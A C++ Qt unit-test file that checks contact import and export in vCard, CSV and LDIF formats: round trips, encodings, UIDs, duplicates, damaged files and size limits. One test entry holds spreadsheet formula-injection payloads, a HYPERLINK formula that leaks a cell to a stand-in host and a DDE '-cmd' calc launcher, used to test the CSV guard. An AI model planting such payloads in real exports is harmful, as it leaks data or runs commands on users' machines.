/*
 * Checks that contacts survive the way out to vCard, CSV and LDIF and back, and that an import
 * recognises, skips, shortens and reports as it should. On the way out exportContacts writes a
 * PhoneList to a file. On the way in readContactFile fetches the bytes, readContacts finds their
 * format and returns entries without touching a list, and appendImported adds those to a list and
 * returns the counts that importReport turns into text. Many tests skip the file and hand bytes
 * straight to readContacts. Each test builds its own lists, so they can run in any order.
 */
#include "iotest.h"
#include "../common.h"
#include "core/phonebookfile.h"
#include "core/phonelist.h"
#include "io/contactfile.h"
#include "io/vcard.h"
#include "lang/texttable.h"

#include <QDir>
#include <QFile>
#include <QSet>
#include <QUuid>
#include <QTemporaryDir>
#include <QTest>

using namespace carnetix;
using namespace carnetix::test;

class TestContactFile : public QObject {
    Q_OBJECT

private slots:
    void roundTrip_data();
    void roundTrip();
    void everyFieldRoundTrips_data();
    void everyFieldRoundTrips();
    void exportedText();
    void formatByName_data();
    void formatByName();
    void exportedNames_data();
    void exportedNames();
    void uidsFollowTheContent();
    void byContent_data();
    void byContent();
    void badFiles();
    void phoneBooks_data();
    void phoneBooks();
    void duplicates_data();
    void duplicates();
    void sortedAfterwardsWhenAutomatic();
    void oversizedContactShortened();
    void report();
};

namespace {

// An unreadable file gives an empty array, which then fails the checks on its content.
QByteArray readAll(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Entries that try every rule of both formats.
std::vector<TPhoneEntry> awkwardEntries()
{
    std::string high;
    // The counter is an int because a char could not go past 0xFF and the loop would not end.
    for (int b = 0x80; b <= 0xFF; ++b)
        high += char(b);
    std::vector<TPhoneEntry> out;
    // exportedText compares this entry's output word for word and expects it first in each file.
    // No two entries in this list may be equal, since roundTrip expects none to be skipped as
    // identical.
    out.push_back(entryOf({"Ana Pop", "021 555", "ana@x.ro", "0722", "Str. Mare 1, Brasov", "nota"}));
    out.push_back(entryOf({QByteArray::fromStdString(high), "1", "", "", "", QByteArray::fromStdString(high)}));
    out.push_back(entryOf({" blanks  around ", "a;b,c\\d\"e", "", "\t", "", ""}));
    // Each \xE3 takes more than one byte in UTF-8. NOTE: and the 40 x's fill 45 of a line's 75
    // octets, so the line has to be folded among characters that must not be cut in two.
    out.push_back(entryOf({"Lung", "", "", "", "", QByteArray(40, 'x') + QByteArray(60, '\xE3') + "\\,;"}));
    out.push_back(entryOf({"", "only phone", "", "", "", ""}));
    out.push_back(entryOf({"Cuvant", "", "", "", "", ""}));
    // Cells a spreadsheet would take for formulas, and phone numbers that look alike.
    out.push_back(entryOf({"=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click me\")", "+40 721 000 000", "@x.ro",
                           "-5", "'=1+1", "-cmd|' /C calc'!A0"}));
    // The CSV guard is itself an apostrophe, so texts that already begin with one must come back
    // with it, neither losing it nor gaining another.
    out.push_back(entryOf({"+A1", "'+40", "'", "-", "''@", "=\xAA"}));
    return out;
}

} // namespace

void TestContactFile::roundTrip_data()
{
    QTest::addColumn<int>("format");
    QTest::addColumn<QString>("name");
    // The format travels as an int and is cast back in the test. exportContacts is given it
    // outright, so the file name here does not choose it.
    QTest::newRow("vCard 4.0") << int(ContactFormat::VCard) << QStringLiteral("out.vcf");
    QTest::newRow("vCard 3.0") << int(ContactFormat::VCard3) << QStringLiteral("out3.vcf");
    QTest::newRow("CSV") << int(ContactFormat::Csv) << QStringLiteral("out.csv");
    QTest::newRow("LDIF") << int(ContactFormat::Ldif) << QStringLiteral("out.ldif");
}

// Export, then import into an empty list: every entry comes back exactly.
void TestContactFile::roundTrip()
{
    QFETCH(int, format);
    QFETCH(QString, name);
    QTemporaryDir dir;
    PhoneList list;
    list.appendEntries(awkwardEntries());
    const QString path = dir.filePath(name);
    exportContacts(path, list, ContactFormat(format));

    PhoneList back;
    // readContacts gets bytes and no name, so the format has to be recognised from the content
    // alone.
    const ImportSummary s = appendImported(back, readContacts(readContactFile(path)));
    QCOMPARE(s.added, qsizetype(list.count()));
    // Nothing may count as transliterated: each character written has to map back to the byte it
    // came from.
    QCOMPARE(s.transliterated, 0);
    QCOMPARE(s.identical, 0);
    QVERIFY(!s.cut);
    QCOMPARE(back.count(), list.count());
    for (int r = 0; r < list.count(); ++r)
        QCOMPARE(fieldsOf(back.entry(r)), fieldsOf(list.entry(r)));
}

void TestContactFile::everyFieldRoundTrips_data()
{
    // Rows go to whichever test is running, so the same table serves both.
    roundTrip_data();
}

// An entry with a text of its own in every field of the field table, and
// one with only that field: a field a format forgets fails here.
void TestContactFile::everyFieldRoundTrips()
{
    QFETCH(int, format);
    QFETCH(QString, name);
    // The first entry collects a text in every field of the table; the loop adds one more entry
    // for each field.
    std::vector<TPhoneEntry> entries(1);
    for (const FieldInfo &info : FieldTable) {
        // The field's number at the end makes each text different, so two fields swapped on the
        // way would fail as surely as one lost.
        const std::string text = std::string(info.heading) + " 1" + std::to_string(info.field);
        entries.front().fields[std::size_t(info.field)] = text;
        TPhoneEntry alone;
        alone.fields[std::size_t(info.field)] = text;
        // A contact without a name, phone or e-mail is no contact.
        if (info.field != FieldName && info.field != FieldPhone && info.field != FieldEmail)
            alone.fields[FieldName] = "Nume";
        entries.push_back(alone);
    }
    QTemporaryDir dir;
    PhoneList list;
    // A copy is handed over because entries is compared with the result below.
    list.appendEntries(std::vector<TPhoneEntry>(entries));
    const QString path = dir.filePath(name);
    exportContacts(path, list, ContactFormat(format));
    const ContactRead read = readContacts(readContactFile(path));
    // The sizes are compared first; a short result stops the test here, before the loop would
    // index past its end.
    QCOMPARE(entriesOf(read).size(), qsizetype(entries.size()));
    for (std::size_t i = 0; i < entries.size(); ++i)
        QCOMPARE(fieldsOf(read.entries[i]), fieldsOf(entries[i]));
}

void TestContactFile::exportedText()
{
    QTemporaryDir dir;
    PhoneList list;
    list.appendEntries(awkwardEntries());
    exportContacts(dir.filePath("a.vcf"), list, ContactFormat::VCard);
    const QByteArray vcf = readAll(dir.filePath("a.vcf"));
    // Fixes the order of the lines, the escaped comma in the address and the place of the street
    // as third part of ADR. It stops at the start of the UID, whose value is derived from the
    // entry.
    QVERIFY2(vcf.startsWith("BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Ana Pop\r\nN:Pop;Ana;;;\r\n"
                            "TEL;TYPE=home,voice:021 555\r\nTEL;TYPE=cell:0722\r\nEMAIL:ana@x.ro\r\n"
                            "ADR:;;Str. Mare 1\\, Brasov;;;;\r\nNOTE:nota\r\nUID:urn:uuid:"),
             vcf.left(300).constData());
    QCOMPARE(vcf.count("BEGIN:VCARD"), int(awkwardEntries().size()));
    // UID follows N directly: an empty phone, e-mail, address or note writes no line at all.
    QVERIFY(vcf.contains("FN:Cuvant\r\nN:;Cuvant;;;\r\nUID:urn:uuid:"));
    // FN and N are written even when the name is empty, so that the card keeps its shape.
    QVERIFY(vcf.contains("FN:\r\nN:;;;;\r\nTEL;TYPE=home,voice:only phone\r\n"));

    exportContacts(dir.filePath("a3.vcf"), list, ContactFormat::VCard3);
    const QByteArray vcf3 = readAll(dir.filePath("a3.vcf"));
    // The two versions may differ in the VERSION line and nowhere else. The replacement works on a
    // copy, because vcf is examined again below.
    QCOMPARE(vcf3, QByteArray(vcf).replace("VERSION:4.0", "VERSION:3.0"));
    for (const QByteArray &line : vcf.split('\n'))
        QVERIFY2(line.size() <= 76, line.constData());  // 75 octets and the CR
    // Decoding puts a replacement character where the bytes are not valid UTF-8, so a character
    // split by a line fold would change the text and fail here.
    QVERIFY(QString::fromUtf8(vcf).toUtf8() == vcf);  // UTF-8 throughout

    exportContacts(dir.filePath("a.csv"), list, ContactFormat::Csv);
    const QByteArray csv = readAll(dir.filePath("a.csv"));
    // The address is quoted because of its comma; the plain texts beside it are not.
    QVERIFY(csv.startsWith("Name,Phone,E-mail,Mobile,Address,Note\r\n"
                           "Ana Pop,021 555,ana@x.ro,0722,\"Str. Mare 1, Brasov\",nota\r\n"));
    // A quote inside a cell is doubled and the cell quoted, blanks at the ends are written as they
    // are, and empty fields leave nothing between their commas.
    QVERIFY(csv.contains("\r\n blanks  around ,\"a;b,c\\d\"\"e\",,'\t,,\r\n"));  // a tab first is guarded
    QVERIFY(!QFile::exists(dir.filePath("a.csv.tmp")));
    // The three files are a.vcf, a3.vcf and a.csv.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files).size(), 3);  // no temporary file left
}

// The file name's suffix wins over the filter chosen; a name without one
// takes the filter's format.
void TestContactFile::formatByName_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("chosen");
    QTest::addColumn<int>("format");
    // Upper case shows that the letter case of the suffix does not matter.
    QTest::newRow("ldif, vCard chosen") << QStringLiteral("a.LDIF") << int(ContactFormat::VCard) << int(ContactFormat::Ldif);
    QTest::newRow("ldi, CSV chosen") << QStringLiteral("a.ldi") << int(ContactFormat::Csv) << int(ContactFormat::Ldif);
    // The suffix does not tell one vCard version from another; with LDIF chosen the result is
    // version 3.0.
    QTest::newRow("vcf, LDIF chosen") << QStringLiteral("a.vcf") << int(ContactFormat::Ldif) << int(ContactFormat::VCard3);
    QTest::newRow("csv, LDIF chosen") << QStringLiteral("a.csv") << int(ContactFormat::Ldif) << int(ContactFormat::Csv);
    QTest::newRow("no suffix, LDIF chosen") << QStringLiteral("agenda") << int(ContactFormat::Ldif) << int(ContactFormat::Ldif);
}

void TestContactFile::formatByName()
{
    QFETCH(QString, name);
    QFETCH(int, chosen);
    QFETCH(int, format);
    QCOMPARE(int(formatForName(name, ContactFormat(chosen))), format);
}

// N's components: a single comma parts family and given name; otherwise
// given names come first and the family name last, as a card shows them.
// FN is the name as typed.
void TestContactFile::exportedNames_data()
{
    QTest::addColumn<QByteArray>("name");
    QTest::addColumn<QByteArray>("lines");
    QTest::newRow("family, given") << QByteArray("Georgescu, Elena") << QByteArray("FN:Georgescu\\, Elena\r\nN:Georgescu;Elena;;;\r\n");
    // The blanks around the two parts are trimmed in N and kept in FN.
    QTest::newRow("blanks around the comma")
        << QByteArray(" Georgescu ,  Elena ") << QByteArray("FN: Georgescu \\,  Elena \r\nN:Georgescu;Elena;;;\r\n");
    QTest::newRow("given, family") << QByteArray("Ana Pop") << QByteArray("FN:Ana Pop\r\nN:Pop;Ana;;;\r\n");
    // With three words the last is the family name, the first the given name, and the one between
    // goes into N's third part. The double blank survives in FN alone.
    QTest::newRow("a middle name")
        << QByteArray("Mihaela  Noua Adaugata") << QByteArray("FN:Mihaela  Noua Adaugata\r\nN:Adaugata;Mihaela;Noua;;\r\n");
    // With more than one comma the split would be a guess, so the whole name goes into the family
    // part with its commas escaped.
    QTest::newRow("two commas") << QByteArray("Pop, Ana, jr.") << QByteArray("FN:Pop\\, Ana\\, jr.\r\nN:Pop\\, Ana\\, jr.;;;;\r\n");
    // There is no blank or comma, so this counts as one word and becomes the given name. Its
    // semicolon is escaped, or a reader would take it for the end of a part.
    QTest::newRow("a semicolon") << QByteArray("Ana;Pop") << QByteArray("FN:Ana\\;Pop\r\nN:;Ana\\;Pop;;;\r\n");
    QTest::newRow("one word") << QByteArray("Cuvant") << QByteArray("FN:Cuvant\r\nN:;Cuvant;;;\r\n");
}

void TestContactFile::exportedNames()
{
    QFETCH(QByteArray, name);
    QFETCH(QByteArray, lines);
    PhoneList list;
    list.appendEntries({entryOf({name, "1"})});
    // Both versions must write the same FN and N lines.
    for (const VCardVersion version : {VCardVersion::V30, VCardVersion::V40}) {
        const QByteArray text = QByteArray::fromStdString(vcardText(list, version));
        // N has lost the extra blanks of some rows, so a name that comes back exactly as typed has
        // to be read from FN.
        QVERIFY2(text.contains(lines), text.constData());
        // and it reads back as typed
        QCOMPARE(QByteArray::fromStdString(readContacts(text.toStdString()).entries.at(0).name()), name);
    }
}

namespace {

// Returns the UIDs in the order of the entries, without the "UID:" in front or the CR behind. A
// whole line takes 49 octets (4, then 9 for urn:uuid: and 36 for the UUID), so it is not folded
// and one line holds all of it.
QByteArrayList uidsOf(const std::vector<TPhoneEntry> &entries, VCardVersion version = VCardVersion::V40)
{
    PhoneList list;
    list.appendEntries(std::vector<TPhoneEntry>(entries));
    QByteArrayList uids;
    for (const QByteArray &line : QByteArray::fromStdString(vcardText(list, version)).split('\n'))
        if (line.startsWith("UID:"))
            uids << line.trimmed().mid(4);
    return uids;
}

} // namespace

// Every card has a UID, unique in the file, that stays the same for an
// unchanged entry from one export to the next, whatever moved around it.
void TestContactFile::uidsFollowTheContent()
{
    const TPhoneEntry ana = entryOf({"Ana", "1", "", "", "", "nota"});
    const TPhoneEntry bogdan = entryOf({"Bogdan", "2"});
    const TPhoneEntry otherNote = entryOf({"Ana", "1", "", "", "", "alta"});
    // ana stands in the list twice and otherNote differs from it in the note alone: the two cases
    // where UIDs could easily collide.
    const QByteArrayList uids = uidsOf({ana, bogdan, ana, otherNote});
    QCOMPARE(uids.size(), 4);
    // Four different values mean that the second of two equal entries gets a UID of its own, so
    // content alone cannot decide it.
    QCOMPARE(QSet<QByteArray>(uids.begin(), uids.end()).size(), 4);
    // The first nine characters are urn:uuid:. Version 5 UUIDs are a SHA-1 hash of a name, which
    // is what lets an unchanged entry keep its UID; a random one would differ at each export.
    for (const QByteArray &uid : uids)
        QVERIFY2(QUuid::fromString(QLatin1String(uid.mid(9))).version() == QUuid::Sha1
                     && uid.startsWith("urn:uuid:"),
                 uid.constData());
    QCOMPARE(uidsOf({ana, bogdan, ana, otherNote}), uids);
    QCOMPARE(uidsOf({ana, bogdan, ana, otherNote}, VCardVersion::V30), uids);
    // Moved, and with another entry before it: the same.
    const QByteArrayList moved = uidsOf({otherNote, bogdan, entryOf({"Zoe"}), ana, ana});
    // The order is now otherNote, bogdan, Zoe, ana, ana, so positions 0, 1, 3 and 4 answer to 3,
    // 1, 0 and 2 of the first list. Equal entries keep their UIDs in order of appearance: the
    // first ana has the first one's.
    QCOMPARE(moved[0], uids[3]);
    QCOMPARE(moved[1], uids[1]);
    QCOMPARE(moved[3], uids[0]);
    QCOMPARE(moved[4], uids[2]);
    // Any field changed: another.
    for (int f = 0; f < FieldCount; ++f) {
        TPhoneEntry changed = bogdan;
        // bogdan has just a name and a phone, so for the other fields this turns an empty text
        // into "x", which must count as a change too.
        changed.fields[f] += 'x';
        QVERIFY(!uids.contains(uidsOf({changed}).value(0)));
    }
}

void TestContactFile::byContent_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QByteArray>("name");
    // Blank lines, leading blanks and lower case must not hide the start of a card.
    QTest::newRow("vCard after blank lines") << QByteArray("\r\n  begin:vcard\r\nFN:V\r\nEND:VCARD\r\n") << QByteArray("V");
    // The literal is split after the mark because B and E are hex digits and would otherwise be
    // read as part of \xBF.
    QTest::newRow("vCard with byte order mark") << QByteArray("\xEF\xBB\xBF" "BEGIN:VCARD\nFN:V\nEND:VCARD\n") << QByteArray("V");
    QTest::newRow("CSV") << QByteArray("Name\nC\n") << QByteArray("C");
    // The length is given because every second byte of the plain letters is zero. The bytes 18 02
    // are U+0218, whose place in the code page is 0xAA.
    QTest::newRow("CSV in UTF-16") << QByteArray("\xFF\xFEN\0a\0m\0e\0\n\0\x18\x02x\0", 16) << QByteArray("\xAAx");
    const QString card = QStringLiteral("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:\u0218tefan Pop\r\nEND:VCARD\r\n");
    // utf16() gives the units in the machine's own byte order, which is the LE file on a
    // little-endian machine; swapping the bytes of each pair below gives the BE one.
    const QByteArray little(reinterpret_cast<const char *>(card.utf16()), card.size() * 2);
    QByteArray big = little;
    for (qsizetype i = 0; i + 1 < big.size(); i += 2)
        std::swap(big[i], big[i + 1]);
    QTest::newRow("vCard in UTF-16 LE, no byte order mark") << little << QByteArray("\xAAtefan Pop");
    QTest::newRow("vCard in UTF-16 BE, no byte order mark") << big << QByteArray("\xAAtefan Pop");
    QTest::newRow("vCard in UTF-16 BE with its mark") << "\xFE\xFF" + big << QByteArray("\xAAtefan Pop");
    // 0xD83D and 0xDE00 are the two halves of one surrogate pair, kept apart here by "na". Each is
    // invalid by itself and must drop out, leaving Ana.
    const char16_t halves[] = {u'F', u'N', u':', u'A', 0xD83D, u'n', u'a', 0xDE00, u'\r', u'\n'};
    // The array has no terminating zero, so its length of 10 is passed.
    const QString halfCard = QStringLiteral("BEGIN:VCARD\r\n") + QString::fromUtf16(halves, 10) + QStringLiteral("END:VCARD\r\n");
    QTest::newRow("vCard in UTF-16 with halves of pairs")
        << "\xFF\xFE" + QByteArray(reinterpret_cast<const char *>(halfCard.utf16()), halfCard.size() * 2) << QByteArray("Ana");
    QTest::newRow("vCard after a line of its own") << QByteArray("ENCODING:UTF-8\r\nBEGIN:VCARD\r\nFN:V\r\nEND:VCARD\r\n")
                                                   << QByteArray("V");
    // Here BEGIN:VCARD stands in the middle of a line, as a cell's text, and must not turn the
    // file into a vCard.
    QTest::newRow("CSV that mentions vCard") << QByteArray("Name,Note\nC,BEGIN:VCARD\n") << QByteArray("C");
}

void TestContactFile::byContent()
{
    QFETCH(QByteArray, file);
    QFETCH(QByteArray, name);
    // Passing the size keeps the zero bytes of the UTF-16 rows, which a view made from the bare
    // pointer would end at.
    const ContactRead read = readContacts(std::string_view(file.constData(), std::size_t(file.size())));
    QCOMPARE(read.entries.size(), std::size_t(1));
    QCOMPARE(QByteArray::fromStdString(read.entries[0].name()), name);
}

// Clear messages, and nothing read.
void TestContactFile::badFiles()
{
    QTemporaryDir dir;
    QVERIFY_THROWS_EXCEPTION(FileOpenError, readContactFile(dir.filePath("missing.vcf")));
    // A folder is refused with the same error as a missing file.
    QVERIFY_THROWS_EXCEPTION(FileOpenError, readContactFile(dir.path()));

    QFile big(dir.filePath("big.vcf"));
    QVERIFY(big.open(QIODevice::WriteOnly));
    // One byte over the bound, the smallest size that must be refused.
    QVERIFY(big.resize(MaxContactFileSize + 1));  // sparse: no disk used
    big.close();
    try {
        readContactFile(big.fileName());
        QFAIL("a file over 64 MiB was read");
    } catch (const ImportError &e) {
        QVERIFY(e.message().contains(QStringLiteral("64 MiB")));
    }
    // Exactly at the bound the file must still load. The file is closed by now, and QFile::resize
    // then works by its name.
    QVERIFY(big.resize(MaxContactFileSize));
    QCOMPARE(readContactFile(big.fileName()).size(), std::size_t(MaxContactFileSize));

    // The start of a PNG image, 16 bytes with zeros among them, hence the length.
    QVERIFY_THROWS_EXCEPTION(ImportError, readContacts(std::string_view("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16)));
    QVERIFY_THROWS_EXCEPTION(ImportError, readContacts("\x01\x02\x03\x04\x05\x06 Name\x07\x08\n"));
    // Readable text is refused as well when nothing in it names a known column or format.
    QVERIFY_THROWS_EXCEPTION(ImportError, readContacts("just a letter\nto a friend\n"));
}

namespace {

// A book as the program's writer makes it.
QByteArray bookText(const std::vector<TPhoneEntry> &entries)
{
    // Goes through the same phoneBookText that writes a book, so the rows below follow its layout
    // if that changes.
    PhoneList list;
    list.appendEntries(std::vector<TPhoneEntry>(entries));
    PhoneBookState state;
    state.width = 640;
    state.height = 480;
    state.langIndex = 2;
    return QByteArray::fromStdString(phoneBookText(state, list));
}

// The book's lines (CR LF) with one replaced, or cut to the first n.
QByteArray withLine(const QByteArray &book, int index, const QByteArray &text)
{
    // index counts from 0 and must lie inside the book. Splitting at LF leaves a CR at the end of
    // each line, so the new text gets one too and the line ends stay alike.
    QList<QByteArray> lines = book.split('\n');
    lines[index] = text + '\r';
    return lines.join('\n');
}

QByteArray firstLines(const QByteArray &book, int n)
{
    // join puts nothing after the last piece, so its line feed is added back and the text ends on
    // a complete line.
    return book.split('\n').mid(0, n).join('\n') + '\n';
}

} // namespace

// A Carnetix phone book (the program's file, its backup, a copy kept aside
// or a rescue file) is known by its lines, not its name or header, and its
// entries arrive byte for byte; the import's rule for identical entries
// holds. A damaged book gives its complete entries and says so. Files of
// other kinds that look a little like one are not taken for one.
void TestContactFile::phoneBooks_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QList<Fields>>("added");
    QTest::addColumn<int>("identical");
    QTest::addColumn<bool>("damaged");

    std::string high;
    for (int b = 0x80; b <= 0xFF; ++b)
        high += char(b);
    const QByteArray highBytes = QByteArray::fromStdString(high);
    // These must arrive untouched, blanks at the ends included. The entry with six empty fields is
    // expected as well, and the texts BEGIN:VCARD and END:VCARD must not make the file look like a
    // vCard.
    const QList<Fields> odd{
        {" Ana  Pop ", " 021 555", "", "\t", "Str. Mare 1, Bra\xBAov ", "  "},
        {highBytes, "1", "", "", "", highBytes},
        {"", "only a phone", "", "", "", ""},
        {"", "", "", "", "", ""},
        {"Ion", "=1+1", "\"q\"", "a;b,c", "BEGIN:VCARD", "END:VCARD"},
    };
    std::vector<TPhoneEntry> entries;
    for (const Fields &f : odd)
        entries.push_back(entryOf(f));
    // These two make up the 2 identical entries in the rows below: one repeats odd[1], the other
    // equals the entry phoneBooks() puts into its list first. Change either and that count changes
    // with it.
    entries.push_back(entryOf(odd[1]));                              // twice in the book
    entries.push_back(entryOf({"Ana", "1", "", "", "", "old"}));    // already in the list
    const QByteArray book = bookText(entries);
    const int lines = int(book.count('\n'));
    // Seven entries follow the header lines. Rows below find their lines by this same arithmetic,
    // so a changed layout stops here, before they would edit the wrong line.
    QCOMPARE(lines, BookLine::FirstEntry + BookLine::LinesPerEntry * int(entries.size()));

    QTest::newRow("written by the program") << book << odd << 2 << false;
    QTest::newRow("no entries") << bookText({}) << QList<Fields>{} << 0 << false;
    // Neither a foreign first line nor text on a line that is normally empty may keep the book
    // from being recognised.
    QTest::newRow("hand-edited header and empty lines")
        << withLine(withLine(book, 0, "Agenda mea, scrisa de mana"), 20, "nota") << odd << 2 << false;
    QTest::newRow("marker heading changed") << withLine(book, BookLine::EntryHeading, "[entries]") << odd << 2 << false;
    // Line feeds alone must serve as well as CR LF, as after a pass through another editor.
    QTest::newRow("line feeds only") << QByteArray(book).replace("\r\n", "\n") << odd << 2 << false;
    QTest::newRow("a window value is no number") << withLine(book, 3, "wide") << odd << 2 << false;
    // The count promises 5 but the text ends after 2: both arrive and the book is reported as
    // damaged.
    QTest::newRow("count larger than the entries present")
        << withLine(bookText({entryOf({"A", "1"}), entryOf({"B", "2"})}), BookLine::EntryCount, "5")
        << QList<Fields>{{"A", "1", "", "", "", ""}, {"B", "2", "", "", "", ""}} << 0 << true;
    // Cut three lines into the third entry. The two complete ones arrive and the part of the third
    // is dropped; the repeated entries stood later in the book, so none is identical.
    QTest::newRow("ends inside an entry")
        << firstLines(book, BookLine::FirstEntry + BookLine::LinesPerEntry * 2 + 3) << odd.mid(0, 2) << 0 << true;
    // With no usable count nothing is added, yet the file is still taken for a phone book and
    // reported as damaged instead of being refused.
    QTest::newRow("count is no number") << withLine(book, BookLine::EntryCount, "seven") << QList<Fields>{} << 0
                                        << true;
    // A count of 0 is valid by itself, as "no entries" shows; it is the text after it that makes
    // this book damaged.
    QTest::newRow("count 0, entries after it") << withLine(book, BookLine::EntryCount, "0") << QList<Fields>{} << 0
                                               << true;

    // A one-column list of numbers: lines 1..14 and 30 are numbers.
    QByteArray numbers = "Phone\r\n";
    QList<Fields> phones;
    for (int i = 0; i < 40; ++i) {
        // Gives 0722000010 up to 0722000049, all different, so none is skipped as identical.
        const QByteArray phone = "07220000" + QByteArray::number(10 + i);
        numbers += phone + "\r\n";
        phones << Fields{"", phone, "", "", "", ""};
    }
    QTest::newRow("CSV of numbers") << numbers << phones << 0 << false;
    QByteArray cards;
    QList<Fields> people;
    for (int i = 0; i < 8; ++i) {
        const QByteArray name = "P" + QByteArray::number(i);
        cards += "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:" + name + "\r\nEND:VCARD\r\n";
        people << Fields{name, "", "", "", "", ""};
    }
    QTest::newRow("vCard") << cards << people << 0 << false;
}

void TestContactFile::phoneBooks()
{
    QFETCH(QByteArray, file);
    QFETCH(QList<Fields>, added);
    QFETCH(int, identical);
    QFETCH(bool, damaged);
    PhoneList list;
    // This entry sits in row 0 and is the one the book's last entry repeats; the loop below starts
    // at row 1 to leave it out.
    list.appendEntries({entryOf({"Ana", "1", "", "", "", "old"})});
    const ImportSummary s = appendImported(list, readContacts(std::string_view(file.constData(), std::size_t(file.size()))));
    QList<Fields> got;
    for (int row = 1; row < list.count(); ++row)
        got << fieldsOf(list.entry(row));
    QCOMPARE(got, added);
    QCOMPARE(s.identical, identical);
    QCOMPARE(s.transliterated, 0);
    // The report's text is the sole place where the damage is checked. The word searched for comes
    // from the built-in table that a default TextTable gives.
    QCOMPARE(importReport(s, TextTable()).contains(QStringLiteral("deteriorat")), damaged);
}

// Only a contact whose six fields all equal an entry's (in the list or
// earlier in the same file) is skipped: people who share a name, a name and
// no phone, or only differ in a note are all kept.
void TestContactFile::duplicates_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<int>("added");
    QTest::addColumn<int>("identical");
    // The cards have no FN, so the name comes from N, and two people called Mihai are told apart
    // by their mobile number.
    QTest::newRow("same name, mobile only") << QByteArray("BEGIN:VCARD\r\nN:;Mihai\r\nTEL;CELL:0722 111 111\r\nEND:VCARD\r\n"
                                                         "BEGIN:VCARD\r\nN:;Mihai\r\nTEL;CELL:0744 999 999\r\nEND:VCARD\r\n")
                                            << 2 << 0;
    QTest::newRow("e-mail only") << QByteArray("E-mail\na@x.ro\nb@x.ro\nc@x.ro\nb@x.ro\n") << 3 << 1;
    QTest::newRow("note differs") << QByteArray("Name,Phone,Note\nAna,1,one\nAna,1,two\nAna,1,one\n") << 2 << 1;
    // The first line equals the list's entry in all fields. The second has an empty note where
    // that has "old", so it is added.
    QTest::newRow("already in the list") << QByteArray("Name,Phone,Note\nAna,1,old\nAna,1,\n") << 1 << 1;
    QTest::newRow("letter case differs") << QByteArray("Name,Phone,Note\nana,1,old\n") << 1 << 0;
}

void TestContactFile::duplicates()
{
    QFETCH(QByteArray, file);
    QFETCH(int, added);
    QFETCH(int, identical);
    PhoneList list;
    list.appendEntries({entryOf({"Ana", "1", "", "", "", "old"})});
    const ImportSummary s = appendImported(list, readContacts(file.toStdString()));
    QCOMPARE(s.added, added);
    QCOMPARE(s.identical, identical);
    // The list began with one entry, so its final count shows that skipped contacts left no trace
    // in it.
    QCOMPARE(list.count(), 1 + added);
}

void TestContactFile::sortedAfterwardsWhenAutomatic()
{
    PhoneList list;
    list.appendEntries({entryOf({"Mihai"}), entryOf({"Zoe"})});
    // The new names belong before, between and after the old ones, so appending without a sort
    // could not give the order expected below.
    list.setAutoSort(true);
    appendImported(list, readContacts("Name\nAna\nPetru\n"));
    QCOMPARE(names(list), (QStringList{"Ana", "Mihai", "Petru", "Zoe"}));

    PhoneList unsorted;
    unsorted.appendEntries({entryOf({"Zoe"})});
    // Automatic sorting was not switched on for this list, so the new entry stays at the end
    // although Ana sorts before Zoe.
    appendImported(unsorted, readContacts("Name\nAna\n"));
    QCOMPARE(names(unsorted), (QStringList{"Zoe", "Ana"}));
}

// A contact larger than an entry may be (a hostile file's huge note, or
// thousands of extra cells) is cut to the bound and counted; the contacts
// around it are whole.
void TestContactFile::oversizedContactShortened()
{
    const std::string big(std::size_t(MaxImportedEntryBytes) + 1000, 'x');
    std::string manyCells = "Name,Phone\nMany,1";
    // 200,000 extra cells under a header that names two columns, 800,000 bytes of text without the
    // commas. Each cell is small, so the bound has to hold for their sum.
    for (int i = 0; i < 200000; ++i)
        manyCells += ",cell";
    const std::string file = "Name,Phone,Note\nAna,1,short\nBig,2," + big + "\nIon,3,\n";
    for (const std::string &bytes : {file, manyCells + "\nIon,3\n"}) {
        PhoneList list;
        const ImportSummary s = appendImported(list, readContacts(bytes));
        QCOMPARE(s.shortened, 1);
        // The first file holds Ana, Big and Ion, the second Many and Ion.
        QCOMPARE(list.count(), bytes == file ? 3 : 2);
        std::size_t largest = 0;
        for (int row = 0; row < list.count(); ++row) {
            // The bound is for an entry as a whole, so the sizes of its fields are added up before
            // the comparison.
            std::size_t size = 0;
            for (int f = 0; f < FieldCount; ++f)
                size += list.field(row, f).size();
            largest = std::max(largest, size);
        }
        QVERIFY(largest <= std::size_t(MaxImportedEntryBytes));
        // The cut has to come within 100 bytes of the bound, which also shows that just the excess
        // was taken away.
        if (bytes == file)  // the note is cut, not dropped
            QVERIFY(largest > std::size_t(MaxImportedEntryBytes) - 100);
        // Ion comes after the oversized contact, so finding it last and whole shows that reading
        // went on correctly after the cut.
        QCOMPARE(QByteArray::fromStdString(std::string(list.field(list.count() - 1, FieldName))), QByteArray("Ion"));
        QVERIFY(importReport(s, TextTable()).contains(QStringLiteral("scurtate")));
    }
}

void TestContactFile::report()
{
    ImportSummary s;
    s.added = 3;
    s.identical = 2;
    s.transliterated = 1;
    // One line each for added, identical and transliterated. The other counts are still 0 and add
    // no line.
    QCOMPARE(importReport(s, TextTable()).split('\n').size(), 3);
    QVERIFY(importReport(s, TextTable()).contains(QStringLiteral(": 3")));
    s.emptySkipped = 4;
    s.cut = true;
    const QStringList lines = importReport(s, TextTable()).split('\n');
    // The skipped empty contacts and the cut each bring a line of their own, after the first three
    // and in that order.
    QCOMPARE(lines.size(), 5);
    QVERIFY(lines[3].endsWith(QStringLiteral(": 4")));
    QVERIFY(lines[4].contains(QStringLiteral("restul")));

    // Lines before a CSV's header, and an LDIF's entries that are no person.
    ImportSummary more;
    more.linesBeforeHeader = 3;
    more.notPeople = 2;
    const QStringList counted = importReport(more, TextTable()).split('\n');
    // The first three lines are there even though their counts are 0, so the two new ones take
    // places 3 and 4.
    QCOMPARE(counted.size(), 5);
    // The expected text is built from the same table as the report, so a new wording does not
    // break the test.
    QCOMPARE(counted[3], TextTable::builtIn(TextLine::ImportLinesBeforeHeader).arg(3));
    QCOMPARE(counted[4], TextTable::builtIn(TextLine::ImportNotPeople).arg(2));
}

